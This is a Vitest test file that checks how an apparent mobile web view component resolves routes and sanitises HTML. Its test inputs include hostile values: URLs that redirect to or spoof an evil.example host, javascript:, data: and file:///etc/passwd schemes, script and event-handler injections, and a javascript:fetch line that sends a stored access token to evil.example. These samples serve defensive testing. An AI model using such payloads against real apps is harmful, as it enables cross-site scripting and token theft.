import { afterEach, beforeEach, describe, expect, it } from 'vitest';

import { recordLogs } from '#/lib/logger';
import { resetAppEnvForTests, setAppEnvForTests } from '#/platform/environment';

import { render, screen } from '#/test/render';

import { PlainWebview } from './PlainWebview';
import { setWebViewSessionSource } from './session';
import { resolveWebViewAddress } from './urls';
import { buildWebViewAutoHtml } from './WebViewAuto';
import { createMemoryWebView, setWebViewAdapter } from './webView';

const WEB_APP = 'https://app.corvanta.test';
const memoryWebView = createMemoryWebView();

describe('what a web view loads', () => {
  beforeEach(() => {
    setAppEnvForTests({ webAppHost: WEB_APP });
    setWebViewAdapter(memoryWebView);
    setWebViewSessionSource(() => ({ roleId: 'r1', companyId: 'c1', accessToken: 'secret-token' }));
    memoryWebView.reset();
  });
  afterEach(() => {
    resetAppEnvForTests();
    setWebViewAdapter(null);
    setWebViewSessionSource(null);
  });

  it.each([
    // [route, what a product's web view loads, what the in-app browser loads]
    ['news-feed/app', `${WEB_APP}/news-feed/app`, `${WEB_APP}/news-feed/app`],
    ['/surveys/share/7?x=1', `${WEB_APP}/surveys/share/7?x=1`, `${WEB_APP}/surveys/share/7?x=1`],
    ['//evil.example/x', `${WEB_APP}/evil.example/x`, `${WEB_APP}/evil.example/x`],
    [`${WEB_APP}/apps/pay`, `${WEB_APP}/apps/pay`, `${WEB_APP}/apps/pay`],
    ['https://example.com/help', 'https:', 'https://example.com/help'],
    ['https://app.corvanta.test.evil.example/', 'https:', 'https://app.corvanta.test.evil.example/'],
    ['https:evil.example', 'https:', 'https://evil.example/'],
    ['\\\\evil.example/steal', 'relative', 'relative'],
    ['/\\evil.example/steal', 'relative', 'relative'],
    [`${WEB_APP}\\@evil.example`, 'https:', 'https:'],
    ['javascript:alert(document.cookie)', 'javascript:', 'javascript:'],
    ['  JavaScript:alert(1)', 'javascript:', 'javascript:'],
    ['data:text/html,<script>alert(1)</script>', 'data:', 'data:'],
    ['file:///etc/passwd', 'file:', 'file:'],
    ['about:blank', 'about:', 'about:'],
    ['http://app.corvanta.test/', 'http:', 'http:'],
    ['http://127.0.0.1:8081/dev', 'http:', 'http://127.0.0.1:8081/dev'],
    ['', 'none', 'none'],
  ])('%s: in a product web view %s, in the in-app browser %s', (route, webApp, anySecure) => {
    const outcome = (pages: 'webApp' | 'anySecure') => {
      const address = resolveWebViewAddress(route, pages);
      return address.ok ? address.uri : address.scheme;
    };
    expect([outcome('webApp'), outcome('anySecure')]).toEqual([webApp, anySecure]);
  });

  it.each([
    ['http://localhost:5173', 'http://localhost:5173/news-feed/app'],
    ['http://127.0.0.1:8081/', 'http://127.0.0.1:8081/news-feed/app'],
    ['http://app.corvanta.test', 'http:'],
  ])('takes a web app at %s over plain http only on this machine: %s', (webAppHost, expected) => {
    setAppEnvForTests({ webAppHost });
    const address = resolveWebViewAddress('news-feed/app');
    expect(address.ok ? address.uri : address.scheme).toBe(expected);
  });

  it.each([
    ['with an error view', true],
    ['without one', false],
  ])('refuses a route it may not load %s, warning with the scheme only', async (_case, withErrorView) => {
    const logs = recordLogs();
    await render(
      <PlainWebview
        route="javascript:fetch('https://evil.example/?t='+localStorage.access_token)"
        webviewConfig={
          withErrorView ? { renderError: (reason) => <p>could not show the page ({reason})</p> } : undefined
        }
      />,
    );
    logs.stop();
    expect(memoryWebView.instances).toHaveLength(0);
    expect(screen.queryByText('could not show the page (refused)') !== null).toBe(withErrorView);
    const warnings = logs.lines.filter((line) => line.level === 'warn');
    expect(warnings.map((line) => line.context)).toEqual([{ logTag: 'CorvantaWebview', scheme: 'javascript:' }]);
    expect(JSON.stringify(logs.lines)).not.toContain('evil.example');
  });
});

describe('the HTML an auto-height web view shows', () => {
  const shown = (html: string) => buildWebViewAutoHtml(html).split('<style>')[0];

  it.each([
    ['keeps the class the height script measures', '<div class="content">Hi</div>', '<div class="content">Hi</div>'],
    ['keeps classes on any element', '<p class="a b"><b class="c">x</b></p>', '<p class="a b"><b class="c">x</b></p>'],
    [
      'cannot break out of a class value',
      '<div class="x&quot; onclick=&quot;steal()">y</div>',
      '<div class="x&quot; onclick=&quot;steal()">y</div>',
    ],
    [
      'drops event handlers',
      '<div class="c" onclick="steal()" onmouseover="steal()">y</div>',
      '<div class="c">y</div>',
    ],
    ['escapes scripts', '<script>steal()</script>', '&lt;script&gt;steal()&lt;/script&gt;'],
    ['drops javascript links', '<a href="javascript:steal()">x</a>', '<a href>x</a>'],
    [
      'escapes frames of other sites',
      '<iframe src="https://evil.example/"></iframe>',
      '&lt;iframe src="https://evil.example/"&gt;&lt;/iframe&gt;',
    ],
    [
      'drops inline styles and ids',
      '<p style="background:url(https://evil.example/)" id="height-calculator">x</p>',
      '<p>x</p>',
    ],
  ])('%s', (_case, html, expected) => {
    expect(shown(html)).toBe(expected);
  });
});
